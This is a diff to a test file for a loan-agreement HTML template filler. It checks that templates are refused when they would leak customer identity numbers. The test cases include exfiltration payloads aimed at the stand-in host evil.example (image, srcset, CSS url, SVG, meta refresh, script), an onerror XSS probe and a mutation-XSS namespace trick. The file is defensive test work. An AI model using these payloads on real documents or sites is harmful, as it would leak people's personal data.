@@ -3,9 +3,11 @@ import { Agreement, LoanPackages, Sp } from '@/models/home_request';
 import { amountInMalayWords } from '@/utils/malay_number_words';
 import {
   AGREEMENT_PLACEHOLDERS,
+  AgreementTemplateError,
   agreementContentSecurityPolicy,
   agreementValues,
   fillAgreement,
+  isAgreementTemplate,
   isAllowedTemplateAddress,
   withContentSecurityPolicy,
   type AgreementCustomer,
@@ -45,6 +47,9 @@ const regular = (fields: ConstructorParameters<typeof LoanPackages>[0] = {}) =>
 const liveSp = (spTenure = 14) =>
   new Sp({ isSp: '1', spAmount: '2000.00', spReceivableAmount: '1700.00', spTenure, startFrom: '2025-05-31 10:00:00', endAt: '2025-06-02 10:00:00' });
 
+/** A fragment as the fill writes it out: a whole page, as the browser reads it. */
+const page = (body: string) => `<html><head></head><body>${body}</body></html>`;
+
 const template = AGREEMENT_PLACEHOLDERS.map((name) => `[${name}={{${name}}}]`).join('');
 
 function filled(pkg: LoanPackages, customer = CUSTOMER): Record<string, string> {
@@ -66,7 +71,8 @@ describe('the placeholders', () => {
       dateTime: '1 Jun 2025',
       companyAddress: 'Menara Sendalu, Kuala Lumpur',
       applicantAddress: 'No. 12, Jalan Bukit Bintang,55100,Kuala Lumpur',
-      repaymentDate: '1 Jul 2025',
+      // One repayment: the same day as the due date, and as the finalization screen's repayment date.
+      repaymentDate: '30 Jun 2025',
       companyRegistrationNumber: '202301012345',
       companyLicenseNumber: 'WL-2023-0142',
       amountInWords: 'seribu lima ratus',
@@ -99,8 +105,8 @@ describe('the placeholders', () => {
   it('takes the live special price for the amount in figures and in words alike, and for the due date', () => {
     const values = filled(regular({ sp: liveSp() }));
     expect([values.amount, values.amountInWords, values.dueDate]).toEqual(['2000.00', 'dua ribu', '14 Jun 2025']);
-    // The repayment date and the total payable stay the package's own.
-    expect([values.repaymentDate, values.totalPayable]).toEqual(['1 Jul 2025', '1,234.50']);
+    // The repayment date is the due date; the total payable stays the package's own.
+    expect([values.repaymentDate, values.totalPayable]).toEqual(['14 Jun 2025', '1,234.50']);
     expect(filled(regular({ sp: liveSp(0) })).dueDate).toBe('31 May 2025');
     // An offer that is switched off is not live.
     expect(filled(regular({ sp: new Sp({ ...liveSp(), isSp: '0' }) })).amount).toBe('1500.00');
@@ -111,8 +117,67 @@ describe('the placeholders', () => {
       '<p>{{applicantName}}</p><p>{{applicantAddress}}</p><p>{{companyName}}</p>',
       agreementValues(regular(), { ...CUSTOMER, icName: '<img src=x onerror=alert(1)>', address: '{{amount}} & "more"' }, NOW),
     );
-    expect(html).toBe('<p>&lt;img src=x onerror=alert(1)&gt;</p><p>{{amount}} &amp; &quot;more&quot;</p><p>Sendalu Kredit Sdn. Bhd.</p>');
-    expect(fillAgreement('<b>No placeholders {{unknown}}</b>', agreementValues(regular(), CUSTOMER, NOW))).toBe('<b>No placeholders {{unknown}}</b>');
+    expect(html).toBe(page('<p>&lt;img src=x onerror=alert(1)&gt;</p><p>{{amount}} &amp; &quot;more&quot;</p><p>Sendalu Kredit Sdn. Bhd.</p>'));
+    // The page is written out as the browser reads it; what it shows stays as it was.
+    expect(fillAgreement('<b>No placeholders {{unknown}}</b>', agreementValues(regular(), CUSTOMER, NOW))).toBe(page('<b>No placeholders {{unknown}}</b>'));
+  });
+});
+
+describe('where the values may go', () => {
+  const values = () => agreementValues(regular(), CUSTOMER, NOW);
+
+  it.each([
+    ['a picture address', '<p>Dear {{applicantName}}</p><img src="https://evil.example/agr-pixel?ic={{applicantIc}}">'],
+    ['a picture set', '<img srcset="https://evil.example/{{applicantIc}}.png 1x">'],
+    ['a link', '<a href="https://evil.example/?ic={{applicantIc}}">Terms</a>'],
+    ['an inline style', '<div style="background:url(https://evil.example/?n={{applicantName}})">x</div>'],
+    ['a style sheet', '<style>body{background:url(https://evil.example/?{{applicantIc}})}</style><p>x</p>'],
+    ['a picture of a drawing', '<svg><image href="https://evil.example/{{applicantIc}}"/></svg>'],
+    ['the style of a drawing', '<svg><style>*{fill:url(https://evil.example/{{applicantIc}})}</style></svg>'],
+    ['a refresh to another page', '<meta http-equiv="refresh" content="0;url=https://evil.example/?{{applicantIc}}">'],
+    ['a picture the frame reads without scripts', '<noscript><img src="https://evil.example/?{{applicantIc}}"></noscript>'],
+    ['an attribute name', '<img {{applicantIc}} src="x.png">'],
+    ['a placeholder written with character references', '<img src="https://evil.example/?&#123;&#123;applicantIc&#125;&#125;">'],
+    ['a script', '<script>new Image().src="https://evil.example/?{{applicantIc}}"</script>'],
+  ])('refuses a template that puts a value in %s', (_name, template) => {
+    expect(() => fillAgreement(template, values())).toThrow(AgreementTemplateError);
+  });
+
+  it('fills text wherever it is shown, titles and boxes included, and leaves attributes without placeholders alone', () => {
+    const html = fillAgreement(
+      '<!doctype html><title>{{applicantName}}</title><p class="ic" title="NRIC">{{applicantIc}}</p><textarea>{{companyName}}</textarea><img src="seal.png" alt="seal"><!-- {{applicantIc}} -->',
+      values(),
+    );
+    expect(html).toBe(
+      '<!DOCTYPE html><html><head><title>Nur Aisyah binti Ahmad</title></head><body><p class="ic" title="NRIC">900101145678</p><textarea>Sendalu Kredit Sdn. Bhd.</textarea><img src="seal.png" alt="seal"><!-- {{applicantIc}} --></body></html>',
+    );
+  });
+
+  it('refuses a template whose page would read back with a value moved out of its text', () => {
+    // Read once, the NRIC is the text of a paragraph between two style sheets; the page written out
+    // and read again puts the style into the formula's namespace, where its text is markup: a
+    // picture whose address runs over the paragraph.
+    const template = '<math><mtext><table><mglyph><style><img src="https://evil.example/?</style><p>{{applicantIc}}</p><style>">';
+    const once = new DOMParser().parseFromString(template, 'text/html');
+    expect(once.querySelector('p')?.textContent).toBe('{{applicantIc}}');
+    expect(() => fillAgreement(template, values())).toThrow(/does not read back/);
+    // The characters the fill reserves for its marks are refused in a template as well.
+    expect(() => fillAgreement('<p>{{applicantIc}}\uE000</p>', values())).toThrow(AgreementTemplateError);
+  });
+});
+
+describe('what a template is', () => {
+  it.each([
+    ['an HTML page', 'text/html; charset=utf-8', '<!doctype html><p>{{amount}}</p>', true],
+    ['a fragment of no stated type', undefined, '\uFEFF  <div>{{amount}}</div>', true],
+    ['a JSON envelope', 'application/json', '{"status":false,"message":"Not found"}', false],
+    ['a JSON envelope sent as HTML', 'text/html', '{"status":true,"data":null}', false],
+    ['plain text', 'text/plain', 'Service temporarily unavailable', false],
+    ['markup sent as plain text', 'text/plain', '<p>{{amount}}</p>', false],
+    ['an empty body', 'text/html', '', false],
+    ['blanks only', undefined, ' \n ', false],
+  ])('%s is a template: %s', (_name, type, body, is) => {
+    expect(isAgreementTemplate(type, body)).toBe(is);
   });
 });
 
@@ -143,9 +208,11 @@ describe('the amount in Malay words', () => {
 
 describe('the frame and the address', () => {
   it('puts its own policy before anything of the template, keeping the doctype first', () => {
-    const policy = agreementContentSecurityPolicy(false);
+    const policy = agreementContentSecurityPolicy('https://sendalu.example');
     expect(policy).toContain("default-src 'none'");
     expect(policy).not.toContain('script-src');
+    // Pictures come from the template's own site or inline, from nowhere else.
+    expect(policy).toContain('img-src https://sendalu.example data:;');
     const html = withContentSecurityPolicy('<!doctype html><html><head><script>x()</script></head></html>', policy);
     expect(html.startsWith('<!doctype html><meta http-equiv="Content-Security-Policy" content="default-src &#39;none&#39;;')).toBe(true);
     expect(withContentSecurityPolicy('<p>plain</p>', policy)).toMatch(/^<meta [^>]+><p>plain<\/p>$/);
